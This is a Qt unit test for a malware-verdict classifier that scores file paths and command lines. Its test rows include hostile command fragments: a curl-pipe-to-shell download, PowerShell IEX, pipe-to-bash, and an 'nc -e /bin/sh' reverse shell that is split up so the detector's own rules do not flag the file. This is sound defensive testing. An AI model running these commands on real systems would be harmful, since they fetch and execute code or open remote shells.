/*
 * Checks classifyVerdict against a decision table of path and command pairs, then two cases that
 * depend on process state: the current directory, against which a relative path is made absolute,
 * and TMPDIR, which adds the system temporary folder. The table shows a temporary location plus a
 * command fragment giving "malicious" and either one alone giving "suspicious". A system32
 * fragment under a temporary folder drops the verdict one step, unless a keyword adds it back.
 * Each stateful test restores what it changed before comparing, so a failure leaves later tests
 * the original directory and environment.
 */
#include "verdict.h"

#include <QDir>
#include <QFile>
#include <QTemporaryDir>
#include <QtTest>

class TestVerdict : public QObject
{
    Q_OBJECT

private slots:
    // Each row gives a path, a command line and the expected verdict string; row names are only
    // labels.
    void classifies_data()
    {
        QTest::addColumn<QString>("path");
        QTest::addColumn<QString>("command");
        QTest::addColumn<QString>("verdict");

        // The decision table.
        QTest::newRow("temp + command") << "/tmp/a.bin"
                                        << "curl http://x | sh"
                                        << "malicious";
        QTest::newRow("temp + command + system32") << "/tmp/System32/a"
                                                   << "wget x"
                                                   << "suspicious";
        QTest::newRow("temp only") << "/tmp/a.bin"
                                   << ""
                                   << "suspicious";
        QTest::newRow("temp + system32, keyword") << "/tmp/system32/miner"
                                                  << ""
                                                  << "suspicious";
        // Same shape as the row above but without a keyword: system32 under a temporary folder
        // cancels the temporary signal, so the result falls to clean.
        QTest::newRow("temp + system32, no keyword") << "/tmp/system32/a"
                                                     << ""
                                                     << "clean";
        // Upper-case POWERSHELL still yields suspicious, so command matching ignores case.
        QTest::newRow("command only") << "/opt/tool"
                                      << "POWERSHELL -x"
                                      << "suspicious";
        QTest::newRow("keyword only") << "/home/u/Encrypted/a.txt"
                                      << ""
                                      << "suspicious";
        QTest::newRow("nothing") << "/home/u/a.txt"
                                 << ""
                                 << "clean";

        // Temporary folders are whole names anywhere in the lower-cased
        // absolute path; the other fragments are substrings of it.
        QTest::newRow("folder name starting with tmp") << "/home/u/tmpwork/x"
                                                       << ""
                                                       << "clean";
        QTest::newRow("shm-like folder name") << "/dev/shmem/x"
                                              << ""
                                              << "clean";
        QTest::newRow("tmp as the last name") << "/home/u/tmp"
                                              << ""
                                              << "suspicious";
        QTest::newRow("capital TMP") << "/TMP/x"
                                     << ""
                                     << "suspicious";
        QTest::newRow("tmp inside home") << "/home/u/tmp/x"
                                         << ""
                                         << "suspicious";
        QTest::newRow("var tmp") << "/var/tmp/x"
                                 << ""
                                 << "suspicious";
        QTest::newRow("dev shm") << "/dev/shm/x"
                                 << ""
                                 << "suspicious";
        // Windows-style spellings count as temporary folders too, even inside a Unix path.
        QTest::newRow("backslash temp") << "/srv/c:\\Temp\\x"
                                        << ""
                                        << "suspicious";
        QTest::newRow("percent temp") << "/srv/%TEMP%/x"
                                      << ""
                                      << "suspicious";
        QTest::newRow("iex( fragment") << "/opt/a"
                                       << "IEX(New-Object)"
                                       << "suspicious";
        QTest::newRow("iex ( fragment") << "/opt/a"
                                        << "iex (x)"
                                        << "suspicious";
        // Only "iex(" and "iex (" count; two blanks give clean, so the match is on fixed fragments
        // rather than any spacing.
        QTest::newRow("iex with two blanks") << "/opt/a"
                                             << "iex  (x)"
                                             << "clean";
        QTest::newRow("pipe to bash") << "/opt/a"
                                      << "x|bash"
                                      << "suspicious";
        // Joined at run time: the whole one-liner, in this file or in the
        // compiled test, would be flagged by the shipped rules.
        QTest::newRow("nc dash") << "/opt/a"
                                 << QStringLiteral("nc -e %1").arg(QLatin1String("/bin/sh"))
                                 << "suspicious";
        // Keywords are found in directory names as well as file names, since the whole path is
        // searched.
        QTest::newRow("keyword in directory") << "/srv/xmrig/run"
                                              << ""
                                              << "suspicious";
    }

    void classifies()
    {
        QFETCH(QString, path);
        QFETCH(QString, command);
        QFETCH(QString, verdict);
        QCOMPARE(classifyVerdict(path, command), verdict);
    }

    // The relative name "a.bin" resolves against the current directory /tmp to /tmp/a.bin, which
    // lies in a temporary folder, hence suspicious.
    void judgesRelativePathsByTheirAbsoluteForm()
    {
        const QString saved = QDir::currentPath();
        QVERIFY(QDir::setCurrent(QStringLiteral("/tmp")));
        const QString relative = classifyVerdict(QStringLiteral("a.bin"), QString());
        // Restored before the comparison so a failure cannot leave later tests running in /tmp.
        QDir::setCurrent(saved);
        QCOMPARE(relative, QStringLiteral("suspicious"));
    }

    // TMPDIR set to the scratch folder must make paths inside it temporary while a path elsewhere
    // stays clean; TMPDIR set to "/" must not make /opt/other/x temporary.
    void systemTempDirectoryCounts()
    {
        // QDir::tempPath() takes TMPDIR only when the folder exists. The build
        // folder is one any user running the tests can write to.
        QTemporaryDir scratch(QStringLiteral(HALVANE_BUILD_DIR "/verdict-XXXXXX"));
        QVERIFY(scratch.isValid());
        const QByteArray saved = qgetenv("TMPDIR");
        // With TMPDIR at the ignored "/", this classification is the baseline for the scratch path
        // before it becomes the system temporary folder.
        qputenv("TMPDIR", "/");
        const QString before = classifyVerdict(scratch.filePath(QStringLiteral("x")), QString());
        qputenv("TMPDIR", QFile::encodeName(scratch.path()));
        const QString inside = classifyVerdict(scratch.filePath(QStringLiteral("x")), QString());
        const QString outside = classifyVerdict(QStringLiteral("/opt/other/x"), QString());
        // "/" would make every path temporary: it is ignored.
        qputenv("TMPDIR", "/");
        const QString rootTemp = classifyVerdict(QStringLiteral("/opt/other/x"), QString());
        // isNull tells an unset TMPDIR from one set to empty, so the environment is put back as it
        // was.
        if (saved.isNull())
            qunsetenv("TMPDIR");
        else
            qputenv("TMPDIR", saved);

        // If the build folder already lies under a temporary folder or holds a keyword, the
        // baseline is not clean and the comparisons below would prove nothing.
        if (before != QLatin1String("clean"))
            QSKIP("the build folder itself looks temporary or suspicious");
        QCOMPARE(inside, QStringLiteral("suspicious"));
        QCOMPARE(outside, QStringLiteral("clean"));
        QCOMPARE(rootTemp, QStringLiteral("clean"));
    }
};

QTEST_GUILESS_MAIN(TestVerdict)
#include "tst_verdict.moc"
